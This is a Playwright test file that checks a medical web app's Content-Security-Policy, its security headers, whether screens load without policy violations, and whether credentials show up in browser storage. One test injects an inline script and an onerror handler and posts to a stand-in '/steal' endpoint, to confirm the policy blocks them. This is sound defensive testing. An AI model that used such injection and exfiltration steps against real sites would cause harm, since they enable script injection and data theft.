/*
 * Checks the content policy and security headers as served, then as the browser applies them, and
 * finally what sign-ins leave in browser storage. Header tests compare parsed directives; page
 * tests install a violation collector before navigating and read it back after each page has
 * loaded. Results also go to recordFigures under "security": some tests record only after their
 * assertions have passed, while the screen and storage tests record first, so their figures show a
 * shortfall even when the test then fails.
 */
import { createHash } from "node:crypto";
import { expect, type Page, test } from "@playwright/test";
import { inlineScriptsOf } from "../scripts/app-csp.ts";
import { recordFigures } from "../scripts/reliability-figures.ts";
import { apiLogin, apiUrl, consoleUrl, ordinaryDoctor } from "./doctor-kit.ts";
import { e2e } from "./env.ts";
import { PDF, seedPatient, storeDoctorToken, uploadFor } from "./patient-kit.ts";
import { inviteFor, PATIENT_V, patientMrn, signInUrl } from "./patient-sign-in-kit.ts";
import { dumpBrowserStorage, sealedValues, sealedWritesLanded } from "./storage-dump.ts";

// The app document's Content-Security-Policy and the server's security headers, every screen opening under
// that policy without a violation, and no credential readable in the browser's storage after sign-ins.

/** The directives of a policy, by name. */
function directives(policy: string): Map<string, string[]> {
  const out = new Map<string, string[]>();
  // A trailing semicolon yields an empty part, whose name is empty and is skipped. "connect-src a
  // b" becomes connect-src with the list a, b; a repeated directive would keep its last values.
  for (const part of policy.split(";")) {
    const [name, ...values] = part.trim().split(/\s+/);
    if (name) out.set(name, values);
  }
  return out;
}

/** Collects the page's policy violations from its first script on. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  // An init script runs again in every new document, before the page's own scripts, so early
  // violations are caught and the list starts empty after each navigation.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (globalThis as { __violations?: string[] }).__violations = seen;
    document.addEventListener("securitypolicyviolation", (e) => {
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`);
    });
  });
  // The returned reader copies the list out of whichever document is open when it is called;
  // entries of an earlier document are gone by then.
  return () => page.evaluate(() => [...((globalThis as { __violations?: string[] }).__violations ?? [])]);
}

test("the app document's policy allows scripts only from the app origin and connections only to the server", async ({
  page,
  request,
}) => {
  // A CSP hash covers the exact text between the script tags, so the code is hashed as extracted,
  // with no trimming or reformatting.
  const hashesOf = (html: string) =>
    inlineScriptsOf(html).map((code) => `'sha256-${createHash("sha256").update(code).digest("base64")}'`);
  // the shared document (an unknown path's) holds every inline script the build writes: the boot's early read
  // and the run-time route preload, which a route's own document leaves out (it names its files itself)
  const shared = hashesOf(await (await request.get(`${e2e.appOrigin}/a/nowhere`)).text());
  expect(shared.length).toBe(2);
  for (const path of ["/", "/a/doctor/index", "/a/patient/treatment?ak=x", "/a/nowhere"]) {
    const res = await request.get(`${e2e.appOrigin}${path}`);
    expect(res.status()).toBe(200);
    const header = res.headers()["content-security-policy"] ?? "";
    const d = directives(header);
    // The path is paired with the value on both sides only so that a failure in this loop names
    // the page it came from.
    expect([path, d.get("default-src")]).toEqual([path, ["'none'"]]);
    // scripts from the app origin, and the build's own inline scripts by their hashes only: every inline
    // script of this document among them, and nothing else
    const inline = hashesOf(await res.text());
    // Without this, a document with no inline script would pass the hash loop below without
    // checking anything.
    expect(inline.length).toBeGreaterThan(0);
    // An exact, ordered comparison: 'self' first, then the shared hashes in document order, so an
    // extra source such as 'unsafe-inline' fails.
    expect(d.get("script-src")).toEqual(["'self'", ...shared]);
    for (const hash of inline) expect([path, shared]).toEqual([path, expect.arrayContaining([hash])]);
    expect(d.get("worker-src")).toEqual(["'self'"]);
    // blob: is the app's own bytes in memory (a rendered track), never a network address
    expect(d.get("connect-src")).toEqual([e2e.apiOrigin, "blob:"]);
    expect(d.get("object-src")).toEqual(["'none'"]);
    expect(d.get("base-uri")).toEqual(["'none'"]);
    expect(d.get("frame-ancestors")).toEqual(["'none'"]);
    expect(res.headers()["x-content-type-options"]).toBe("nosniff");
    expect(res.headers()["referrer-policy"]).toBe("no-referrer");
  }
  // the same policy is in the document itself, for the phone shell's origin, which sends no headers of ours
  await page.goto(`${e2e.appOrigin}/?ak=${encodeURIComponent(e2e.accessKey)}`);
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
  const header = (await request.get(`${e2e.appOrigin}/`)).headers()["content-security-policy"] ?? "";
  // Browsers ignore frame-ancestors in a meta element, so the header must equal the document's
  // policy plus that one directive, in last place.
  expect(`${meta}; frame-ancestors 'none'`).toBe(header);
  recordFigures("security", [
    { figure: "app document: CSP (scripts self, connections to the server)", tried: 1, held: 1 },
  ]);
});

test("the server's answers carry their security headers", async ({ request }) => {
  const rows = [
    { what: "health", url: `${e2e.apiOrigin}/a/api/health`, want: { "x-content-type-options": "nosniff" } },
    {
      what: "an API answer",
      url: apiUrl("/a/api/record/list?mrn=NOBODY-SEC"),
      want: { "x-content-type-options": "nosniff", "cache-control": "no-store" },
    },
    {
      what: "a refusal",
      url: `${e2e.apiOrigin}/a/api/doctor/me`,
      want: { "x-content-type-options": "nosniff", "cache-control": "no-store" },
    },
  ];
  for (const r of rows) {
    // A foreign Origin is sent so that the CORS assertion below tests a cross-origin request;
    // without the header the absence of a permission would prove little.
    const res = await request.get(r.url, { headers: { Origin: "https://elsewhere.example" } });
    const h = res.headers();
    for (const [name, value] of Object.entries(r.want)) expect([r.what, name, h[name]]).toEqual([r.what, name, value]);
    // another origin gets no CORS permission to read it
    expect([r.what, h["access-control-allow-origin"]]).toEqual([r.what, undefined]);
  }
  // Reached only when every row has passed, which is why held can simply repeat tried.
  recordFigures("security", [{ figure: "server answers: security headers", tried: rows.length, held: rows.length }]);
});

test("every screen opens under the policy without a single violation", async ({ page, request }) => {
  const doc = await ordinaryDoctor(request);
  const token = await apiLogin(request, doc.username, doc.password);
  const mrn = patientMrn();
  await seedPatient(request, token, { mrn, assessment: { summary: "THI 30", thi: { total: 30 } } });
  await uploadFor(request, token, mrn, {
    kind: "medical_record",
    name: "病历.pdf",
    type: "application/pdf",
    bytes: PDF,
  });
  const code = await inviteFor(request, mrn);
  // Must come before the first navigation, because an init script does not reach a document that
  // is already loaded.
  const violations = await watchViolations(page);
  await storeDoctorToken(page, token);
  const q = (extra: Record<string, string> = {}) => new URLSearchParams({ ak: e2e.accessKey, ...extra }).toString();
  // Each entry pairs an address with a locator that must become visible. Where that is only the
  // body, the check that #app is not empty is what shows the screen has rendered.
  const screens = [
    { path: `/?${q()}`, shows: "body" },
    { path: `/a/about?${q()}`, shows: "body" },
    { path: `/a/app-only?${q()}`, shows: "body" },
    { path: consoleUrl().replace(e2e.appOrigin, ""), shows: "#sessionCard" },
    { path: `/a/doctor/patients?${q()}`, shows: `text=${mrn}` },
    { path: `/a/doctor/patient-summary?${q({ mrn })}`, shows: `text=${mrn}` },
    { path: `/a/patient/index?${q({ v: PATIENT_V })}`, shows: "#mrn" },
    { path: `/a/patient/module?${q({ mrn, code })}`, shows: "body" },
    { path: `/a/patient/assessment?${q({ mrn, cycle: "W4" })}`, shows: "body" },
    { path: `/a/patient/treatment?${q({ mrn })}`, shows: "body" },
  ];
  const seen: string[] = [];
  for (const s of screens) {
    await page.goto(`${e2e.appOrigin}${s.path}`);
    await expect(page.locator(s.shows).first()).toBeVisible();
    await expect(page.locator("#app")).not.toBeEmpty();
    // Waiting for the network to go quiet lets late loads raise their violations before the list
    // is read; the next navigation would discard it.
    await page.waitForLoadState("networkidle");
    for (const v of await violations()) seen.push(`${s.path}: ${v}`);
  }
  recordFigures("security", [
    {
      figure: "screens opened under the CSP without a violation",
      tried: screens.length,
      held: screens.length - new Set(seen.map((v) => v.split(":")[0])).size,
      ...(seen.length ? { note: seen.slice(0, 3).join(" | ") } : {}),
    },
  ]);
  expect(seen).toEqual([]);
});

test("the policy is enforced: a script or a connection the app did not build is refused", async ({ page }) => {
  const violations = await watchViolations(page);
  await page.goto(`${e2e.appOrigin}/a/about?ak=${encodeURIComponent(e2e.accessKey)}`);
  await expect(page.locator("#app")).not.toBeEmpty();
  const outcome = await page.evaluate(async () => {
    const w = globalThis as { __ran?: string[] };
    w.__ran = [];
    const inline = document.createElement("script");
    // An inline script runs as soon as it is inserted, so the marker would already be in the list
    // if the policy let it through.
    inline.textContent = "globalThis.__ran.push('inline')";
    document.head.append(inline);
    const img = document.createElement("img");
    img.setAttribute("src", "x");
    img.setAttribute("onerror", "globalThis.__ran.push('handler')");
    document.body.append(img);
    // Both outcomes become plain strings, so a refused connection is returned as a result and does
    // not reject the whole evaluation.
    const foreign = await fetch("http://127.0.0.1:9/steal", { method: "POST", body: "x" }).then(
      () => "sent",
      () => "refused",
    );
    await new Promise((r) => img.addEventListener("error", r, { once: true }));
    return { ran: w.__ran, foreign };
  });
  expect(outcome).toEqual({ ran: [], foreign: "refused" });
  // Violation events are delivered asynchronously, hence the poll. Only the directive, the first
  // word of each entry, is compared, and further violations are tolerated.
  await expect
    .poll(async () => (await violations()).map((v) => v.split(" ")[0]))
    .toEqual(expect.arrayContaining(["script-src-elem", "script-src-attr", "connect-src"]));
  recordFigures("security", [{ figure: "injected script, handler and foreign connection refused", tried: 3, held: 3 }]);
});

test("no password, token or invite code is readable in the browser's storage after sign-ins", async ({
  page,
  request,
}) => {
  const doc = await ordinaryDoctor(request);
  await page.goto(consoleUrl());
  await page.locator("#loginUser").fill(doc.username);
  await page.locator("#loginPass").fill(doc.password);
  await page.locator("#btnLogin").click();
  await expect(page.locator("#sessionCard")).toBeVisible();
  const mrn = patientMrn();
  const code = await inviteFor(request, mrn);
  await page.goto(signInUrl());
  await page.locator("#mrn").fill(mrn);
  await page.locator("#code").fill(code);
  await page.locator("#login").click();
  await expect(page.locator("#main")).toBeVisible();
  // Waits for the sealed writes first; a dump taken too early could lack the secrets merely
  // because they had not been stored yet.
  await sealedWritesLanded(page, { a_patient_access_key: e2e.accessKey });
  const sealed = await sealedValues(page);
  const token = sealed.a_doctor_token ?? "";
  // A missing token falls back to an empty string and fails here, before it could be used as a
  // search term.
  expect(token.length).toBeGreaterThan(20);
  // Shows that the invite code really was saved, so its absence from the dump below means it is
  // sealed and not just unsaved.
  expect(sealed.a_patient_saved_login).toContain(code);
  const dump = await dumpBrowserStorage(page);
  // the encrypted area is there, its key not exportable; what it seals is not readable in the clear
  expect(dump).toContain("[key extractable=false]");
  const secrets = [
    { what: "doctor password", value: doc.password },
    { what: "doctor token", value: token },
    { what: "invite code", value: code },
    { what: "access key", value: e2e.accessKey },
  ];
  // Keeps only the labels, so a failing assertion names what was found without printing the secret
  // itself.
  const found = secrets.filter((s) => dump.includes(s.value)).map((s) => s.what);
  recordFigures("security", [
    {
      figure: "secrets not readable in the browser's storage after sign-ins",
      tried: secrets.length,
      held: secrets.length - found.length,
    },
  ]);
  expect(found).toEqual([]);
});
